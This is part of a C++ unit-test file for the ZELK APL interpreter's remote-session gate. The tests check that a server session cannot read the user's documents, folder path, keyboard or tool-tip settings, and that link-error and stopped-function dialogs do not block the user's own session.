  ASSERT_TRUE(s.LocalLine("'Q' ⎕WI 'New' 'Printer' ⋄ 'Q' ⎕WI 'caption' 'Mine' ⋄ 'Q' ⎕WI 'font' 'Times' 12"));
  const std::string before = userSees();
  EXPECT_TRUE(Contains(before, "Times")) << before;
  EXPECT_TRUE(Contains(before, "Mine")) << before;
  EXPECT_FALSE(Contains(before, "ERROR")) << before;

  for (const char* line : {"'P' ⎕WI 'New' 'Printer'", "'P' ⎕WI 'font' 'Courier' 30", "'P' ⎕WI 'colour' 255",
                           "'P' ⎕WI 'caption' 'Server title'", "'P' ⎕WI 'draw' ('font' 'Helvetica' 40)",
                           "'P' ⎕WI 'print' 'Server page'", "'P' ⎕WI 'font'", "'P' ⎕WI 'caption'",
                           "'P' ⎕WI 'close'"}) {
    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
    EXPECT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
  }
  EXPECT_TRUE(Contains(s.After("'P' ⎕WI 'font'"), "Helvetica")) << s.Text();
  EXPECT_TRUE(Contains(s.After("'P' ⎕WI 'caption'"), "Server title")) << s.Text();
  EXPECT_EQ(userSees(), before);
}

// The documents the desktop asked ZELK to open or print are the user's,
// for his own sessions: a server session sees none, as a session does when
// none came, and reading them there leaves them waiting for his.  So is
// the folder the program lies in.
TEST(RemoteClientGate, TheDesktopsDocumentsStayWithTheUsersOwnSessions) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  const std::string letter = s.outside + "/Private letter.txt";
  s.h.app->OpenOrPrintDocuments({letter}, document_request::kPrint);
  for (const char* line : {"⍴'#' ⎕WI 'file'", "⍴'#' ⎕WI 'action'", "⍴'#' ⎕WI 'file'"}) {
    ASSERT_TRUE(s.Line(line)) << s.Text();
    EXPECT_EQ(s.After(line), "0\n      \n") << line << "\n" << s.Text();
  }
  EXPECT_EQ(s.h.app->DocumentList(), std::vector<std::string>{letter});
  for (const char* line : {"'#' ⎕WI 'action'", "'#' ⎕WI 'file'"}) ASSERT_TRUE(s.LocalLine(line));
  EXPECT_TRUE(Contains(s.h.SessionText(), "      '#' ⎕WI 'action'\nprint\n")) << s.h.SessionText();
  EXPECT_TRUE(Contains(s.h.SessionText(), "Private letter.txt")) << s.h.SessionText();
  EXPECT_TRUE(s.h.app->DocumentList().empty());
  // Nor does it learn where the program lies on this machine (a folder of
  // the user's, his home's path in it): the user's own sessions do.
  ASSERT_TRUE(s.Line("⍴'#' ⎕WI 'directory'")) << s.Text();
  EXPECT_EQ(s.After("⍴'#' ⎕WI 'directory'"), "0\n      \n") << s.Text();
  ASSERT_TRUE(s.LocalLine("0<⍴'#' ⎕WI 'directory'"));
  EXPECT_TRUE(Contains(s.h.SessionText(), "      0<⍴'#' ⎕WI 'directory'\n1\n")) << s.h.SessionText();
}

// The APL keyboard is the user's, in every window, and kept in his
// preferences: a server session reads its mode but does not change it.
TEST(RemoteClientGate, AServerSessionLeavesTheKeyboardAsTheUserSetIt) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  const bool before = s.h.frontEnd.settings.block.apl_keyboard;
  ASSERT_TRUE(s.Line("'#' ⎕WI 'aplkeyboard' " + std::string(before ? "0" : "1"))) << s.Text();
  EXPECT_TRUE(Contains(s.Text(), kRefused)) << s.Text();
  EXPECT_EQ(s.h.frontEnd.settings.block.apl_keyboard, before);
  ASSERT_TRUE(s.Line("'#' ⎕WI 'aplkeyboard'")) << s.Text();
  EXPECT_EQ(s.After("'#' ⎕WI 'aplkeyboard'"), std::string(before ? "1" : "0") + "\n      \n") << s.Text();
}

// The screen's cursor shows over every window of the application, the
// user's own too: a server session's pointer shows over its own windows
// only, and the screen's cursor stays as the user's sessions left it.
TEST(RemoteClientGate, AServerSessionsPointerShowsOverItsOwnWindowsOnly) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  ASSERT_NE(Screen, nullptr);
  ASSERT_EQ(Screen->GetCursor(), 0);
  ASSERT_TRUE(s.Line("'F' ⎕WI 'New' 'Form' ('visible' 0) ⋄ '#' ⎕WI 'pointer' 11")) << s.Text();
  EXPECT_FALSE(Contains(s.After("'F' ⎕WI 'New' 'Form' ('visible' 0) ⋄ '#' ⎕WI 'pointer' 11"), "ERROR")) << s.Text();
  EXPECT_EQ(Screen->GetCursor(), 0);
  ASSERT_TRUE(s.Line("'#' ⎕WI 'pointer'")) << s.Text();
  EXPECT_EQ(s.After("'#' ⎕WI 'pointer'"), "11\n      \n") << s.Text();
  // Its form shows the cursor; no window of the user's does.
  int shown = 0;
  for (TForm* form : TForm::AllForms()) {
    if (!form->ProgramCursor) continue;
    EXPECT_EQ(form->GetDescriptor(), "F");
    EXPECT_EQ(*form->ProgramCursor, 10);
    ++shown;
  }
  EXPECT_EQ(shown, 1);
  // The user's own session sets the screen's, as it always has.
  ASSERT_TRUE(s.LocalLine("'#' ⎕WI 'pointer' 11")) << s.h.SessionText();
  EXPECT_EQ(Screen->GetCursor(), 10);
  ASSERT_TRUE(s.LocalLine("'#' ⎕WI 'pointer' 0")) << s.h.SessionText();
}

// Whether tool tips show is the user's, in every window: a server session
// reads it but does not turn them off (or on) for his own sessions.
TEST(RemoteClientGate, AServerSessionLeavesTheToolTipsAsTheUserHasThem) {
  GateSession s;
  ASSERT_TRUE(s.Open()) << s.Failure();
  ASSERT_TRUE(hints::Enabled());
  ASSERT_TRUE(s.Line("'#' ⎕WI 'tooltipenabled' 0")) << s.Text();
  EXPECT_TRUE(Contains(s.Text(), kRefused)) << s.Text();
  EXPECT_TRUE(hints::Enabled());
  ASSERT_TRUE(s.Line("'#' ⎕WI 'tooltipenabled'")) << s.Text();
  EXPECT_EQ(s.After("'#' ⎕WI 'tooltipenabled'"), "1\n      \n") << s.Text();
  // The user's own session still sets it.
  ASSERT_TRUE(s.LocalLine("'#' ⎕WI 'tooltipenabled' 0"));
  EXPECT_FALSE(hints::Enabled());
  hints::SetEnabled(true);
}

// The client's own boxes about a session's link (one that could not be
// made, one lost) hold nothing: no modal run holds the application while
// one is up, the user's other session runs lines meanwhile, and the box
// goes when he closes it.
TEST(RemoteClientGate, TheBoxesAboutALinkHoldNothing) {
  for (const bool lost : {true, false}) {
    SCOPED_TRACE(lost ? "the link lost" : "the key refused");
    RemoteSessionHarness s;
    ASSERT_TRUE(s.Start());
    s.h.frontEnd.messageBox = ShowApplicationMessageBox;
    ModalRunWatch modal;
    const std::string expected = lost ? "Connection to the interpreter server was lost" : " refused this installation's key";
    if (lost) {
      ASSERT_TRUE(s.Connect()) << s.Failure();
      for (pid_t session : s.server.SessionProcesses()) kill(session, SIGKILL);
      TypeLine(*s.window, "1+1");
    } else {
      LinkKey key = s.server.Key();
      key[3] ^= 0x40;
      ASSERT_TRUE(GiveServerKey(s.h.frontEnd, key));
      ASSERT_NE(OpenRemoteSession(s.h.frontEnd, "127.0.0.1", s.server.port()), nullptr);
    }
    const auto box = []() -> TForm* {
      for (TForm* form : TForm::AllForms())
        if (form->IsVisible() && form->GetDescriptor() == "ZELK Error") return form;
      return nullptr;
    };
    ASSERT_TRUE(s.h.RunUntil([&] { return box() != nullptr || modal.Came(); }));
    ASSERT_FALSE(modal.Came()) << "a modal run held the application";
    EXPECT_EQ(LApplication::ModalDepth(), 0u);
    const LPane* text = box()->FindPaneByID(TMessageBox::kTextPane);
    ASSERT_NE(text, nullptr);
    EXPECT_TRUE(Contains(text->GetDescriptor(), expected)) << text->GetDescriptor();
    ASSERT_TRUE(s.h.RunUntil([&] { return s.h.frontEnd.Tasks().size() == 1; }));
    ASSERT_TRUE(s.LocalLine("2+2")) << s.h.SessionText();
    EXPECT_TRUE(Contains(s.h.SessionText(), "      2+2\n4\n")) << s.h.SessionText();
    box()->ModalResult = msgbox::kAnswerOk;
    ASSERT_TRUE(s.h.RunUntil([&] { return box() == nullptr; }));
    EXPECT_FALSE(modal.Came());
  }
}

// A stop in a server session's program brings the stopped dialog holding
// only that session: no modal run holds the application, the user's own
// session runs lines meanwhile, and the dialog names the session.  Its
// answer reaches the stop; an interrupt of the session while it is up
// takes it away, and the function stays suspended.
TEST(RemoteClientGate, AServerSessionsStoppedDialogHoldsOnlyItsSession) {
  for (const bool interrupted : {false, true}) {
    SCOPED_TRACE(interrupted ? "interrupted" : "answered");
    GateSession s;
    ASSERT_TRUE(s.Open()) << s.Failure();
    InstallStoppedDialog(s.h.frontEnd);
    ModalRunWatch modal;
    ASSERT_TRUE(s.Line("⎕FX 'F' 'X←1' 'X←2'")) << s.Text();
    ASSERT_TRUE(s.Line("2 ⎕STOP 'F'")) << s.Text();
    s.Submit("F");
    ASSERT_TRUE(s.h.RunUntil([&] { return ProgramFormUp() != nullptr || modal.Came(); })) << s.Text();
    ASSERT_FALSE(modal.Came()) << "a modal run held the application";
    auto* dialog = dynamic_cast<TAPLStoppedDialog*>(ProgramFormUp());
    ASSERT_NE(dialog, nullptr) << ProgramFormUp()->GetDescriptor();
    EXPECT_EQ(LApplication::ModalDepth(), 0u);
    ASSERT_TRUE(s.LocalLine("2×21")) << s.h.SessionText();
    EXPECT_TRUE(Contains(s.h.SessionText(), "      2×21\n42\n")) << s.h.SessionText();
    EXPECT_EQ(ProgramFormUp(), dialog);
    if (interrupted) s.task->Interrupt(true);
    else dialog->ModalResult = stopped_result::kStop;
    ASSERT_TRUE(s.Done()) << s.Text();
    EXPECT_EQ(ProgramFormUp(), nullptr);
    ASSERT_TRUE(s.Line("X")) << s.Text();
    EXPECT_EQ(s.Answer(), "1\n      \n") << s.Text();
    ASSERT_TRUE(s.Line(")SI")) << s.Text();
    EXPECT_TRUE(Contains(s.Answer(), "F[2] *")) << s.Text();
    EXPECT_FALSE(modal.Came());
  }
}

}  // namespace
}  // namespace zelk::testing
